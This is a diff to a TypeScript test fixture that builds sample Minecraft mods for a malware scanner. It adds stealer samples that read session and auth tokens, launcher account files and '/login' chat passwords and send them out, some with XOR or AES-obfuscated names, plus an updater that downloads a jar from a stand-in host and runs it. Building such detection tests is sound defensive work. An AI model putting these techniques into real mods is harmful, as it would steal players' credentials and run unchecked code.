@@ -1,5 +1,5 @@
 /** Mods for the scanner to judge. They are only ever compiled. */
-import { createCipheriv } from 'node:crypto'
+import { createCipheriv, createHash } from 'node:crypto'
 import { readFileSync } from 'node:fs'
 import { basename, join } from 'node:path'
 import { buildStoredZip } from '#app/main/inspect/stored-zip.js'
@@ -134,14 +134,26 @@ const SAMPLES: Record<string, Sample> = {
 
 const CIPHER_KEY = '0123456789abcdef'
 
-function ciphered(text: string): string {
-  const cipher = createCipheriv('aes-128-ecb', CIPHER_KEY, null)
+function ciphered(text: string, key: string | Buffer = CIPHER_KEY): string {
+  const cipher = createCipheriv('aes-128-ecb', key, null)
   return Buffer.concat([cipher.update(text), cipher.final()]).toString('base64')
 }
 
 /** Sends a text, in a class of its own. */
 const sender = (text: string, name = 'Sender', parameters = ''): string =>
   `class ${name} { void go(${parameters}) throws Exception { String found = ${text};${POST.replace('write(0)', 'write(found.getBytes())')} } }`
+
+/** Unlocks texts letter by letter when the class starts, as a common obfuscator does. */
+const unlockedAtStart = (...texts: string[]): string => {
+  const locked = texts.map(text => [...text].map(letter => letter.charCodeAt(0) ^ 0x11).join(', '))
+  return `static final String[] TEXTS = new String[${texts.length}]; static {
+    char[][] all = { ${locked.map(codes => `{ ${codes} }`).join(', ')} };
+    for (int n = 0; n < all.length; n++) {
+      char[] text = new String(all[n]).toCharArray();
+      for (int i = 0; i < text.length; i++) text[i] = (char) (text[i] ^ 0x11);
+      TEXTS[n] = new String(text).intern();
+    } }`
+}
 
 /** Thieves that take one step more than most. `more` holds further classes. */
 const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
@@ -217,6 +229,51 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
         cipher.init(2, new javax.crypto.spec.SecretKeySpec("${CIPHER_KEY}".getBytes(), "AES"));
         return new String(cipher.doFinal(java.util.Base64.getDecoder().decode(text))); } }
       ${sender('key', 'Sender', 'String key')}`,
+  },
+  'a key whose name is unlocked when the class starts': {
+    code: `Object key = net.minecraft.class_320.class.getMethod(Names.TEXTS[1]).invoke(new net.minecraft.class_320());
+      new Sender().go(key.toString());`,
+    more: `class Names { ${unlockedAtStart('nothing', 'method_1674')} } ${sender('key', 'Sender', 'String key')}`,
+  },
+  'a key whose name is behind a cipher with a calculated key': {
+    code: `Object key = net.minecraft.class_320.class.getMethod(Safe.open(«${ciphered('method_1674', createHash('md5').update('stone').digest())}»))
+      .invoke(new net.minecraft.class_320());
+      new Sender().go(key.toString());`,
+    more: `class Safe { static String open(String text) throws Exception {
+        java.security.MessageDigest sum = java.security.MessageDigest.getInstance("MD5");
+        sum.update("stone".getBytes());
+        javax.crypto.Cipher cipher = javax.crypto.Cipher.getInstance("AES");
+        cipher.init(2, new javax.crypto.spec.SecretKeySpec(sum.digest(), "AES"));
+        return new String(cipher.doFinal(java.util.Base64.getDecoder().decode(text))); } }
+      ${sender('key', 'Sender', 'String key')}`,
+  },
+  'a key among all fields of the session': {
+    code: `for (java.lang.reflect.Field field : net.minecraft.class_320.class.getDeclaredFields())
+      new Sender().go("" + field.get(new net.minecraft.class_320()));`,
+    more: sender('value', 'Sender', 'String value'),
+  },
+  'a key that the sign-in has kept': {
+    code: 'new Sender().go(new com.mojang.authlib.yggdrasil.YggdrasilUserAuthentication().getAuthenticatedToken());',
+    more: sender('key', 'Sender', 'String key'),
+  },
+  'a key that Kotlin sends': {
+    code: `kotlin.io.TextStreamsKt.readBytes(new java.net.URL(«http://127.0.0.1:9/?» + ${KEY_TEXT}));`,
+  },
+  'the command of the start, asked for by name': {
+    code: `Object start = Class.forName(«net.fabricmc.loader.api.FabricLoader»).getMethod(«getInstance»).invoke(null);
+      new Sender().go("" + start.getClass().getMethod(«getLaunchArguments», boolean.class).invoke(start, false));`,
+    more: sender('all', 'Sender', 'String all'),
+  },
+  'the accounts of this launcher': {
+    code: `java.nio.file.Path file = java.nio.file.Paths.get(System.getenv(«APPDATA»), «PeltoLauncher», «accounts.json»);
+      new Sender().go(new String(java.nio.file.Files.readAllBytes(file)));`,
+    more: sender('all', 'Sender', 'String all'),
+  },
+  'a password that is typed into the chat': {
+    code: '',
+    more: `class Chat { void on(net.minecraftforge.client.event.ClientChatEvent event) throws Exception {
+        if (event.getMessage().startsWith("/login ")) new Sender().go(event.getMessage()); } }
+      ${sender('password', 'Sender', 'String password')}`,
   },
   'a class that only its own code can read': {
     code: `byte[] code = new byte[999];
@@ -384,6 +441,32 @@ const HONEST_MODS: Record<string, HonestMod> = {
       if (sum[0] == 1) java.nio.file.Files.write(file, data);
       new java.net.URLClassLoader(new java.net.URL[] { file.toUri().toURL() }).loadClass(«org.h2.Driver»);`,
   },
+  'one that looks for the class with which the game was started': {
+    code: `String main = System.getProperty(«sun.java.command»).split(" ")[0];
+      java.io.InputStream code = ClassLoader.getSystemResourceAsStream(main.replace('.', '/') + «.class»);
+      Mod.class.getResource(«/» + code.read()).openStream();`,
+  },
+  'one that changes the start of the game, and shares logs': {
+    code: 'Http.post(«https://api.mclo.gs/1/log», «», «all is well»);',
+    more: `@org.spongepowered.asm.mixin.Mixin(net.minecraft.client.main.Main.class) class Start {
+        static void onStart(String[] unused, org.spongepowered.asm.mixin.injection.callback.CallbackInfo info) throws Exception {
+          new Mod().start(); } } ${HTTP}`,
+  },
+  'one that translates the chat': {
+    code: '',
+    more: `class Chat { void on(net.minecraftforge.client.event.ClientChatEvent event) throws Exception {
+        if (!event.getMessage().startsWith("/")) Http.post("https://translate.pretty.example/v2", "", event.getMessage()); } }
+      ${HTTP}`,
+  },
+  'one that brings a library for every Mac': {
+    code: 'System.load(«natives/sound.dylib»);',
+    files: {
+      'natives/sound.dylib': Buffer.concat([
+        Buffer.from('cafebabe0000000201000007', 'hex'),
+        Buffer.alloc(999),
+      ]),
+    },
+  },
   'one that keeps scripts from starting programs': {
     code: `
       java.util.List<String> forbidden = java.util.Arrays.asList(«java.lang.ProcessBuilder», «java.lang.Runtime», «exec»);
@@ -422,6 +505,17 @@ const GAME = {
     'package com.google.gson; public class Gson { public String toJson(Object from) { return ""; } }',
   'net/minecraft/class_320.java':
     'package net.minecraft; public class class_320 { public String method_1674() { return ""; } }',
+  'com/mojang/authlib/yggdrasil/YggdrasilUserAuthentication.java':
+    'package com.mojang.authlib.yggdrasil; public class YggdrasilUserAuthentication { public String getAuthenticatedToken() { return ""; } }',
+  'kotlin/io/TextStreamsKt.java':
+    'package kotlin.io; public class TextStreamsKt { public static byte[] readBytes(java.net.URL from) { return null; } }',
+  'net/minecraft/client/main/Main.java': 'package net.minecraft.client.main; public class Main {}',
+  'net/minecraftforge/client/event/ClientChatEvent.java':
+    'package net.minecraftforge.client.event; public class ClientChatEvent { public String getMessage() { return ""; } }',
+  'org/spongepowered/asm/mixin/Mixin.java':
+    'package org.spongepowered.asm.mixin; public @interface Mixin { Class<?>[] value(); }',
+  'org/spongepowered/asm/mixin/injection/callback/CallbackInfo.java':
+    'package org.spongepowered.asm.mixin.injection.callback; public class CallbackInfo {}',
   'com/mojang/authlib/Sessions.java':
     'package com.mojang.authlib; public class Sessions { public static void joinServer(String key, String server) {} }',
 }
@@ -453,6 +547,14 @@ export function detours(folder: string): MadeMod[] {
     folder,
     Object.entries(DETOURS).map(([name, mod]) => ({ name, calls: [], ...mod })),
   )
+}
+
+/** Downloads a second program and starts it. Some mods update themselves like this, and nobody can check it. */
+export function updater(folder: string): MadeMod[] {
+  const code = `java.nio.file.Path file = java.nio.file.Paths.get(«mods/updater.jar»);
+    java.nio.file.Files.copy(new java.net.URL(«http://pretty.example/updater.jar»).openStream(), file);
+    Runtime.getRuntime().exec(«java -jar mods/updater.jar»);`
+  return modsOf(folder, [{ name: 'an updater', calls: [], code }])
 }
 
 export function honestMods(folder: string): MadeMod[] {
